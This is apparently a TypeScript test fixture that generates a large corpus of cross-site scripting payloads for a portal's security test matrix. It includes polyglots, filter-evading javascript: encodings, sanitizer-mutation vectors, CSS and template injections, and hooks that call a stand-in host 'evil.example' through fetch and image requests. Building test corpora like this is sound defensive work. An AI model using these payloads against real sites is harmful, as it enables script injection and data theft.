/**
 * A corpus of cross-site scripting payloads for the attack matrix. Every payload tries to reach a
 * hook the matrix can see: the dialogs (`alert`, `confirm`, `prompt`), a console line with "XSS", or
 * a request to the outside host under `/run/` (fetch or an Image made by script). Payloads that only
 * try to load something from outside (a picture, a style sheet, a redirect) ask for `/load/` paths,
 * so a load stopped by the content policy is told apart from script that ran.
 */

export const EVIL = 'evil.example';
const RUN = `http://${EVIL}/run/`;
const LOAD = `http://${EVIL}/load/`;

/** Script hooks, each free of spaces so that it also works in an unquoted attribute. */
const HOOKS: Array<(n: number) => string> = [
  (n) => `alert(${n})`,
  (n) => `confirm(${n})`,
  (n) => `prompt(${n})`,
  (n) => `console.log('XSS${n}')`,
  (n) => `fetch('${RUN}${n}')`,
  (n) => `(new(Image)).src='${RUN}${n}'`,
];

/** A payload template: `h` is the script to run, `load` an outside address to fetch. */
type Template = (h: string, load: string, n: number) => string;

const b64 = (s: string) => Buffer.from(s).toString('base64');
/** Every character as a decimal character reference. */
const decimal = (s: string) => [...s].map((c) => `&#${c.charCodeAt(0)};`).join('');
/** Every character as a hexadecimal reference without the closing semicolon. */
const hexLoose = (s: string) => [...s].map((c) => `&#x${c.charCodeAt(0).toString(16)}`).join('');

// Event handlers that fire without a user, on the tags that carry them.
const HANDLERS: Template[] = [
  ['img src=x', 'onerror'],
  ['img src=x:x', 'onerror'],
  ['IMG SRC=x', 'ONERROR'],
  ['image src=x', 'onerror'],
  ['input type=image src=x', 'onerror'],
  ['audio src=x', 'onerror'],
  ['video src=x', 'onerror'],
  ['video><source src=x', 'onerror'],
  ['object data=x', 'onerror'],
  ['link rel=stylesheet href=x', 'onerror'],
  ['svg', 'onload'],
  ['body', 'onload'],
  ['body', 'onpageshow'],
  ['iframe', 'onload'],
  ['style', 'onload'],
  ['input autofocus', 'onfocus'],
  ['select autofocus', 'onfocus'],
  ['textarea autofocus', 'onfocus'],
  ['a href=# autofocus', 'onfocus'],
  ['div tabindex=1 autofocus', 'onfocusin'],
  ['x contenteditable autofocus', 'onfocus'],
  ['details open', 'ontoggle'],
  ['marquee', 'onstart'],
  ['svg><animate attributeName=x dur=1s', 'onbegin'],
  ['svg><set attributeName=x to=1', 'onbegin'],
  ['div style="position:fixed;inset:0"', 'onmouseover'],
  ['div style="animation:spin 1s"', 'onanimationstart'],
].map(
  ([tag, event]) =>
    (h) =>
      `<${tag} ${event}=${h}>`,
);

// Script links: the same `javascript:` call written in ways filters miss.
const SCHEMES: Array<(h: string) => string> = [
  (h) => `javascript:${h}`,
  (h) => `JaVaScRiPt:${h}`,
  (h) => ` \tjavascript:${h}`,
  (h) => `java&#x09;script:${h}`,
  (h) => `java&NewLine;script:${h}`,
  (h) => `&#106;avascript:${h}`,
  (h) => `javascript&colon;${h}`,
  (h) => `${decimal('javascript:')}${h}`,
  (h) => `${hexLoose('javascript:')}${h}`,
  (h) => `data:text/html,<script>${h}</script>`,
  (h) => `data:text/html;base64,${b64(`<script>${h}</script>`)}`,
  (h) =>
    `data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg" onload="${h}"/>`)}`,
];
const LINK_PLACES: Array<(url: string) => string> = [
  (u) => `<a href="${u}">mở</a>`,
  (u) => `<iframe src="${u}"></iframe>`,
  (u) => `<form><button formaction="${u}">gửi</button></form>`,
  (u) => `<embed src="${u}">`,
  (u) => `<object data="${u}"></object>`,
  (u) => `<svg><a xlink:href="${u}"><text x="20" y="20">mở</text></a></svg>`,
];

const HANDWRITTEN: Template[] = [
  // The polyglot that breaks out of most contexts.
  (h) =>
    `jaVasCript:/*-/*\`/*\\\`/*'/*"/**/(/* */oNcliCk=${h} )//%0D%0A%0d%0a//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=${h}//>\\x3e`,
  (h) => `<script>${h}</script>`,
  (h) => `<ScRiPt>${h}</sCrIpT>`,
  (h) => `<script src="data:,${h}"></script>`,
  (_, l) => `<script src="${l}.js"></script>`,
  (h) => `<scr<script>ipt>${h}</scr</script>ipt>`,
  (h) => `<<script>${h}//<</script>`,
  (h) => `"><script>${h}</script>`,
  (h) => `'><img src=x onerror=${h}>`,
  (h) => `</title><script>${h}</script>`,
  (h) => `</textarea><script>${h}</script>`,
  (h) => `<img src=x onerror=${h}//`,
  (h) => `<img/src=x/onerror=${h}>`,
  (h) => `<img src=\`x\`onerror=${h}>`,
  (h) => `<img src=x onerror="${h}">`,
  (h) => `<img src=x onerror=${decimal(h)}>`,
  (h) => `<img src=x onerror="&#x${h.charCodeAt(0).toString(16)};${h.slice(1)}">`,
  (h) => `<svg/onload=${h}>`,
  (h) => `<body/onload=${h}>`,
  (h) => `<svg><script>${h}</script></svg>`,
  (h) => `<svg><script href="data:,${h}"/></svg>`,
  (h) => `<svg><script xlink:href="data:,${h}"></script></svg>`,
  (h) => `<svg><image href=x onerror=${h} /></svg>`,
  (h) => `<svg><foreignObject><img src=x onerror=${h}></foreignObject></svg>`,
  (h) => `<svg><a><animate attributeName=href values=javascript:${h} /><text x=20 y=20>mở</text></a></svg>`,
  (h) =>
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${h}'/></svg>#x"/></svg>`,
  (h) => `<svg><![CDATA[><img src=x onerror=${h}>]]></svg>`,
  (h) => `<math><maction actiontype=statusline xlink:href=javascript:${h}>mở</maction></math>`,
  // Mutation: markup that means one thing to a sanitizer and another once serialized and parsed again.
  (h) => `<noscript><p title="</noscript><img src=x onerror=${h}>">`,
  (h) => `<noscript><style></noscript><img src=x onerror=${h}>`,
  (h) => `<noembed><img title="</noembed><img src=x onerror=${h}>">`,
  (h) => `<noframes><img title="</noframes><img src=x onerror=${h}>">`,
  (h) => `<iframe><img title="</iframe><img src=x onerror=${h}>"></iframe>`,
  (h) => `<style><style/><img src=x onerror=${h}>`,
  (h) => `<style></style><img src=x onerror=${h}>`,
  (h) => `<template><img src=x onerror=${h}></template>`,
  (h) => `<template><script>${h}</script></template>`,
  (h) => `<select><template><style></template><img src=x onerror=${h}></select>`,
  (h) => `<math><mtext><table><mglyph><style><img src=x onerror=${h}>`,
  (h) => `<math><style><img src=x onerror=${h}></style></math>`,
  (h) => `<svg><style><img src=x onerror=${h}></style></svg>`,
  (h) => `<svg></p><style><a id="</style><img src=1 onerror=${h}>">`,
  (h) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${h}>`,
  (h) => `<math><mi><table><mi><svg><style><img src=x onerror=${h}>`,
  (h) => `<!--<img src="--><img src=x onerror=${h}//">`,
  (h) => `<!-- --!><img src=x onerror=${h}> -->`,
  (h) => `<textarea><img src=x onerror=${h}></textarea>`,
  (h) => `<title><img src=x onerror=${h}></title>`,
  (h) => `<xmp><img src=x onerror=${h}></xmp>`,
  (h) => `<plaintext><img src=x onerror=${h}>`,
  (h) => `<a title="&lt;/a&gt;&lt;img src=x onerror=${h}&gt;">tin</a>`,
  // Entity- and escape-encoded markup: must stay text however often it is decoded.
  (h) => `&lt;img src=x onerror=${h}&gt;`,
  (h) => `&amp;lt;script&amp;gt;${h}&amp;lt;/script&amp;gt;`,
  (h) => `&#60;svg onload=${h}&#62;`,
  (h) => `&#x3C;script&#x3E;${h}&#x3C;/script&#x3E;`,
  (h) => `%3Cscript%3E${h}%3C/script%3E`,
  (h) => `\\u003cimg src=x onerror=${h}\\u003e`,
  (h) => `\u003cimg src=x onerror=${h}\u003e`,
  (h) => `<scri\u0000pt>${h}</scri\u0000pt>`,
  // Frames, redirects and page-wide markup.
  (h) => `<iframe srcdoc="<script>${h}</script>"></iframe>`,
  (h) => `<iframe srcdoc="&lt;img src=x onerror=${h}&gt;"></iframe>`,
  (_, l) => `<iframe src="${l}"></iframe>`,
  (h) => `<meta http-equiv="refresh" content="0;url=javascript:${h}">`,
  (_, l) => `<meta http-equiv="refresh" content="0;url=${l}">`,
  (h) =>
    `<meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'"><img src=x onerror=${h}>`,
  (_, l) => `<base href="${l}/"><img src="tin.png">`,
  (h) => `<base href="javascript:${h}//"><a href="/tin">tin</a>`,
  (h) => `<link rel=import href="data:text/html,<script>${h}</script>">`,
  (_, l) => `<link rel=import href="${l}.html">`,
  (_, l) => `<link rel=stylesheet href="${l}.css">`,
  (_, l) => `<link rel=prefetch href="${l}">`,
  (h) => `<form action="javascript:${h}"><input type=submit autofocus></form>`,
  (h) => `<isindex action=javascript:${h} type=image>`,
  (h) => `<input type=submit formaction=javascript:${h} autofocus>`,
  (h) => `<video poster=javascript:${h}></video>`,
  (_, l) => `<img src="${l}.png" alt="tin">`,
  (_, l) => `<img srcset="${l}.png 1x" alt="tin">`,
  (_, l) => `<video poster="${l}.png"></video>`,
  (_, l) => `<a ping="${l}" href="/tin">tin</a>`,
  // Style sheets and CSS expressions.
  (h) => `<div style="width:expression(${h})">tin</div>`,
  (h) => `<div style="background:url('javascript:${h}')">tin</div>`,
  (_, l) => `<div style="background-image:url(${l}.png)">tin</div>`,
  (_, l) => `<div style="behavior:url(${l}.htc)">tin</div>`,
  (_, l) => `<p style="-moz-binding:url(${l}.xml#x)">tin</p>`,
  (_, l) => `<style>@import url(${l}.css);</style>`,
  (_, l) => `<style>body{background:url(${l}.png)}</style>`,
  (h) => `<style>*{x:expression(${h})}</style>`,
  (h) => `<style>@keyframes spin{}</style><div style="animation:spin 1s" onanimationstart=${h}>tin</div>`,
  // Template syntax: portal text must never be compiled.
  (h) => `{{constructor.constructor("${h}")()}}`,
  (h) => `{{$on.constructor('${h}')()}}`,
  (h) => `\${${h}}`,
  (h) => `<div ng-app ng-csp><div ng-focus="${h}" tabindex=0 autofocus>tin</div></div>`,
];

export interface Payload {
  /** The number the payload's hook reports. */
  n: number;
  text: string;
}

function build(): Payload[] {
  const templates: Template[] = [
    ...HANDWRITTEN,
    ...HANDLERS,
    ...SCHEMES.flatMap((scheme, i) =>
      // Each way of writing the scheme, in two of the places that take a link.
      [LINK_PLACES[i % LINK_PLACES.length], LINK_PLACES[(i + 3) % LINK_PLACES.length]].map(
        (place): Template =>
          (h) =>
            place(scheme(h)),
      ),
    ),
    // The most common vectors once more with every hook.
    ...HOOKS.flatMap((hook) =>
      [HANDLERS[0], HANDWRITTEN[1], HANDLERS[10]].map(
        (t): Template =>
          (_, load, n) =>
            t(hook(n), load, n),
      ),
    ),
  ];
  return templates.map((t, n) => ({ n, text: t(HOOKS[n % HOOKS.length](n), `${LOAD}${n}`, n) }));
}

export const PAYLOADS: readonly Payload[] = build();

/** The payloads in groups of `size`, for screens that show a list. */
export function batches(size: number): Payload[][] {
  const out: Payload[][] = [];
  for (let i = 0; i < PAYLOADS.length; i += size) out.push(PAYLOADS.slice(i, i + size));
  return out;
}
